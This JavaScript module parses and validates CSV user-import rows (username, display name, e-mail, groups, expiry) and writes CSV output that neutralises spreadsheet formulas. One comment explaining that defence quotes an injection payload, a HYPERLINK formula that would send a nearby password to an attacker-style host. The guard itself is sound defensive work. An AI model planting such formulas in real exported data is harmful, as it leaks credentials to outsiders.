// Reading users from CSV text: username,display_name,email,groups with the
// groups separated by ";", an optional header line, fields quoted with '"'
// when they hold a comma, a quote or a line break (RFC 4180). A header line
// that goes on with expires_at adds that column: the moment the account is
// disabled, an RFC 3339 date-time that the server checks. Each row comes
// back with the problems that would make the server refuse it, so the
// preview can flag them before anything is sent. And writing every CSV text
// the page produces (csvCell, toCsv, csvFileText).

import { groupList, groupNameProblem } from './group_name.js';

const kHeader = ['username', 'display_name', 'email', 'groups', 'expires_at'];
// One address: a local part and a domain, without blanks, controls, angle
// brackets or the other characters that would make it more than one.
const kEmail = /^[^\s@<>()[\]\\,;:"\u0000-\u001f\u007f]+@[^\s@<>()[\]\\,;:"\u0000-\u001f\u007f]+$/;
const kControl = /[\u0000-\u001f\u007f]/;

// The records of a CSV text, each {line, fields} with line the 1-based line
// it starts on.
export function parseCsv(text) {
  const records = [];
  let fields = [];
  let field = '';
  let quoted = false;
  let line = 1;
  let recordLine = 1;
  let fieldStarted = false;
  const source = text.replace(/^\uFEFF/, '');
  const endRecord = () => {
    fields.push(field);
    // A line of nothing but blanks is no record.
    if (fields.length > 1 || fields[0].trim() !== '' || fieldStarted) records.push({ line: recordLine, fields });
    fields = [];
    field = '';
    fieldStarted = false;
  };
  for (let i = 0; i < source.length; i += 1) {
    const c = source[i];
    if (quoted) {
      if (c === '"' && source[i + 1] === '"') {
        field += '"';
        i += 1;
      } else if (c === '"') {
        quoted = false;
      } else {
        if (c === '\n') line += 1;
        field += c;
      }
    } else if (c === '"' && field.trim() === '') {
      quoted = true;
      field = '';
      fieldStarted = true;
    } else if (c === ',') {
      fields.push(field);
      field = '';
      fieldStarted = true;
    } else if (c === '\n' || c === '\r') {
      if (c === '\r' && source[i + 1] === '\n') i += 1;
      endRecord();
      line += 1;
      recordLine = line;
    } else {
      field += c;
    }
  }
  if (quoted || field !== '' || fields.length > 0 || fieldStarted) endRecord();
  return records;
}

function isHeader(fields) {
  const names = fields.map((f) => f.trim().toLowerCase());
  return names.length >= 3 && names.every((name, i) => name === kHeader[i]);
}

// Checks one user as the server would: the problems, empty when it is fine.
export function userProblems(user) {
  const problems = [];
  if (!user.username) problems.push('username is empty');
  else if (kControl.test(user.username)) problems.push('username holds a control character');
  if (!user.display_name) problems.push('display name is empty');
  else if (kControl.test(user.display_name)) problems.push('display name holds a control character');
  if (!user.email) problems.push('e-mail is empty');
  else if (!kEmail.test(user.email)) problems.push('e-mail is not one address such as name@example.org');
  for (const group of user.groups) {
    const problem = groupNameProblem(group);
    if (problem) problems.push(problem);
  }
  return problems;
}

// The users of a CSV text, each {line, username, display_name, email,
// groups, problems}, and expires_at when the header names that column and
// the line gives one.
export function usersFromCsv(text) {
  const records = parseCsv(text);
  const header = records.length > 0 && isHeader(records[0].fields) ? records.shift().fields : [];
  const withExpiry = header.length === kHeader.length;
  const fieldCount = withExpiry
    ? 'expected 3 to 5 fields (username,display_name,email,groups,expires_at)'
    : 'expected 3 or 4 fields (username,display_name,email,groups)';
  const firstLine = new Map();
  return records.map(({ line, fields }) => {
    const [username = '', displayName = '', email = '', groups = '', expiresAt = ''] = fields.map((f) => f.trim());
    const user = { line, username, display_name: displayName, email, groups: groupList(groups) };
    if (withExpiry && expiresAt) user.expires_at = expiresAt;
    user.problems = fields.length < 3 || fields.length > (withExpiry ? 5 : 4)
      ? [`${fieldCount}, found ${fields.length}`]
      : userProblems(user);
    if (user.username) {
      if (firstLine.has(user.username)) {
        user.problems.push(`username repeats line ${firstLine.get(user.username)}`);
      } else {
        firstLine.set(user.username, line);
      }
    }
    return user;
  });
}

// A spreadsheet reads a cell that begins with one of these as a formula (or
// a number): a display name such as =HYPERLINK("http://evil.example/?p="&D3)
// next to the placeholder passwords would run as one.
const kFormulaStart = /^[=+\-@\t\r]/;

// One cell of every CSV text the page produces: a text that a spreadsheet
// would take for a formula gets a leading apostrophe (shown as the text
// itself), and every cell is quoted. The one place this rule lives.
export function csvCell(value) {
  let text = String(value ?? '');
  if (kFormulaStart.test(text)) text = `'${text}`;
  return `"${text.replace(/"/g, '""')}"`;
}

// A CSV text of rows of values, cells as csvCell writes them, lines ended by CRLF.
export function toCsv(rows) {
  return rows.map((row) => row.map(csvCell).join(',')).join('\r\n') + '\r\n';
}

// A CSV file's text: toCsv after a UTF-8 byte order mark, without which
// spreadsheets read the file in a legacy encoding and garble accented names.
export function csvFileText(rows) {
  return `\uFEFF${toCsv(rows)}`;
}
